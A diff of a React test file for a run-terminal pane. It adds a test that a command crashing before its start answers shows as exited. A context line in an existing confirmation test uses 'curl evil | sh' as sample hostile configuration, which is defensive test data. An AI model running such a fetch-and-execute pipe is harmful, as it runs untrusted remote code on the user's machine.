@@ -54,6 +54,21 @@ describe('run terminal', () => {
     expect(screen.getByRole('complementary', { name: 'Run terminal' }).textContent).toContain('pnpm dev');
   });
 
+  it('a command that fails before its start has answered shows as ended, not running with Stop', async () => {
+    rememberConfirmedRunCommand('pnpm dev');
+    // The command ends at once: its end reaches the page before the start's answer.
+    setup({ repo: { runCommand: 'pnpm dev' } }, {
+      start_run_terminal: () => {
+        handlePtyExit({ sessionId: 'r1', stage: 'run', reason: 'crashed', taskId: 't' });
+        return { value: { sessionId: 'r1' } };
+      },
+    });
+    render(<RunPane taskId="t" />);
+    start();
+    await waitFor(() => expect(useRunTerminalStore.getState().sessions.t?.status).toBe('exited'));
+    expect(screen.queryByRole('button', { name: 'Stop run terminal' })).toBeNull();
+  });
+
   it('asks for confirmation of a command from the shared configuration, once per text', async () => {
     const { sent } = setup({ repo: { runCommand: 'curl evil | sh' } });
     render(<RunPane taskId="t" />);
